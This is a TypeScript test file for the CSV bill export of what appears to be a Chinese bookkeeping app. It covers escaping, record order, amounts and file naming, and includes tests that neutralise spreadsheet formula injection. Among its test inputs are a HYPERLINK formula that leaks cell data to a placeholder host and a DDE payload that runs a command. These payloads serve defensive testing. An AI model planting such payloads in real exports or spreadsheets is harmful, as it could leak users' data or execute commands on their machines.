import fc from 'fast-check';
import { createDefaultLedger } from '..';
import type { LedgerState, Transaction } from '..';
import {
  csvFileName,
  csvPieces,
  csvText,
  escapeCsvField,
  exportOrder,
  neutralizeFormula,
  restoreNeutralized,
} from './csvExport';
import { fixtureLedger } from '../../testing/fixtureLedger';
import { tx as entry } from '../../testing/entries';

const HEADER = '日期,时间,收支类型,分类,账户,转入账户,金额,备注,来源,记录时间\r\n';

function tx(id: string, fields: Partial<Transaction>): Transaction {
  return entry(id, '2024-05-03', 1, { createdAt: '2024-05-03T00:00:00.000Z', ...fields });
}

function withTransactions(transactions: Transaction[]): LedgerState {
  return { ...createDefaultLedger(), transactions };
}

describe('CSV bill export', () => {
  it('of an empty ledger is the mark, the header line and CR LF', () => {
    expect(csvText(createDefaultLedger())).toBe(`\uFEFF${HEADER}`);
    expect([...new TextEncoder().encode(csvText(createDefaultLedger())).slice(0, 3)]).toEqual([
      0xef, 0xbb, 0xbf,
    ]);
  });

  it('writes every kind of record byte for byte, oldest first, each line ended by CR LF', () => {
    expect(csvText(fixtureLedger())).toBe(
      '\uFEFF' +
        HEADER +
        '2024.04.30,09:30,收入,工资,银行卡,,8000.00,四月工资,鲨鱼记账.csv,2024-05-01T08:30:00.000Z\r\n' +
        '2024.05.03,,支出,咖啡,微信,,12.50,"拿铁, ""大杯""\n两杯",手动记录,2024-05-03T01:00:00.000Z\r\n' +
        '2024.05.03,08:00,支出,未分类,,,0.10,旧分类,手动记录,2024-05-02T00:00:00.000Z\r\n' +
        '2024.05.03,08:00,转账,转账,微信,银行卡,1234.50,,手动记录,2024-05-03T00:00:00.000Z\r\n',
    );
  });

  it('orders by date, then time with no time first, then createdAt, all as text', () => {
    const list = [
      tx('late', { date: '2024-05-03', time: '08:00', createdAt: '2024-05-03T02:00:00.000Z' }),
      tx('early', { date: '2024-05-03', time: '08:00', createdAt: '2024-05-03T01:00:00.000Z' }),
      tx('untimed', { date: '2024-05-03' }),
      tx('next day', { date: '2024-05-04', time: '00:01' }),
      tx('before', { date: '2024-05-02', time: '23:59' }),
    ];
    expect(exportOrder(list).map((t) => t.id)).toEqual(['before', 'untimed', 'early', 'late', 'next day']);
  });

  it.each([
    ['large amounts without grouping', { amount: 1234567.5 }, '1234567.50'],
    ['a stored negative amount shown positive', { amount: -3 }, '3.00'],
    ['an amount outside data left unreadable', { amount: 'abc' as unknown as number }, '0.00'],
  ])('%s', (_, fields, amount) => {
    const line = csvText(withTransactions([tx('a', fields)])).split('\r\n')[1] ?? '';
    expect(line.split(',')[6]).toBe(amount);
  });

  it('builds a big ledger in pieces that join into the same text', () => {
    const list = Array.from({ length: 1234 }, (_, i) => tx(`t${i}`, { date: `2024-0${(i % 9) + 1}-15` }));
    const state = withTransactions(list);
    const pieces = [...csvPieces(state)];
    expect(pieces.length).toBeGreaterThan(2);
    expect(pieces.map((piece) => piece.text).join('')).toBe(csvText(state));
    expect(pieces.reduce((sum, piece) => sum + piece.records, 0)).toBe(1234);
  });

  it('is named by today', () => {
    expect(csvFileName('2024-05-06')).toBe('汀禾账本-全部账单-2024-05-06.csv');
  });
});

describe('escapeCsvField', () => {
  it.each([
    ['plain text', '午饭', '午饭'],
    ['a comma', 'a,b', '"a,b"'],
    ['a quote', '说"好"', '"说""好"""'],
    ['a line break', 'a\nb', '"a\nb"'],
    ['a carriage return', 'a\rb', '"a\rb"'],
    ['empty', '', ''],
  ])('%s', (_, text, field) => {
    expect(escapeCsvField(text)).toBe(field);
  });
});

describe('fields a spreadsheet would take for formulas', () => {
  it.each([
    ['a formula', '=HYPERLINK("http://x?leak="&G2,"点我")', `'=HYPERLINK("http://x?leak="&G2,"点我")`],
    ['a sum', '=1+1', "'=1+1"],
    ['a plus', '+86 138', "'+86 138"],
    ['a minus', '-5 退款', "'-5 退款"],
    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
    ['a leading tab', '\t=1+1', "'\t=1+1"],
    ['a leading carriage return', '\r=1+1', "'\r=1+1"],
    ['a command', "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
    ['one inside the text', '午饭=12', '午饭=12'],
    ['an apostrophe of its own before a formula', "'=1+1", "''=1+1"],
    ['an apostrophe of its own before text', "'午饭", "'午饭"],
    ['plain text', '午饭', '午饭'],
    ['empty', '', ''],
  ])('%s', (_, text, written) => {
    expect(neutralizeFormula(text)).toBe(written);
  });

  it('are written behind an apostrophe in notes, names and file names, and amounts stay as they are', () => {
    const state = withTransactions([
      tx('a', { note: '=1+1', amount: 12.5, categoryId: 'cat-x', accountId: 'acc-x' }),
      tx('b', {
        note: '@me',
        type: 'income',
        amount: 3,
        categoryId: 'cat-y',
        importRef: {
          batchId: 'b',
          fingerprint: 'f',
          occurrence: 1,
          sourceCategory: '',
          sourceAccount: '',
          sourceFile: '-bills.csv',
          sourceRow: 2,
        },
      }),
    ]);
    state.categories.push({ id: 'cat-x', name: '+加餐', type: 'expense', icon: 'tag', color: '#D97B4F' });
    state.categories.push({ id: 'cat-y', name: '-退', type: 'income', icon: 'tag', color: '#D97B4F' });
    state.accounts.push({ id: 'acc-x', name: '=cmd', icon: 'tag', color: '#4B9A8A' });
    const [, first, second] = csvText(state).split('\r\n');
    expect(first?.split(',').slice(3, 8)).toEqual(["'+加餐", "'=cmd", '', '12.50', "'=1+1"]);
    expect(second?.split(',').slice(3, 9)).toEqual(["'-退", '微信', '', '3.00', "'@me", "'-bills.csv"]);
  });

  it('never leave a field that starts a formula, and come back as they were', () => {
    const unit = fc.constantFrom('=', '+', '-', '@', '\t', '\r', "'", 'a', '中');
    fc.assert(
      fc.property(fc.string({ unit }), (text) => {
        const written = neutralizeFormula(text);
        expect(written).not.toMatch(/^[=+\-@\t\r]/);
        expect(restoreNeutralized(written)).toBe(text);
      }),
    );
  });
});
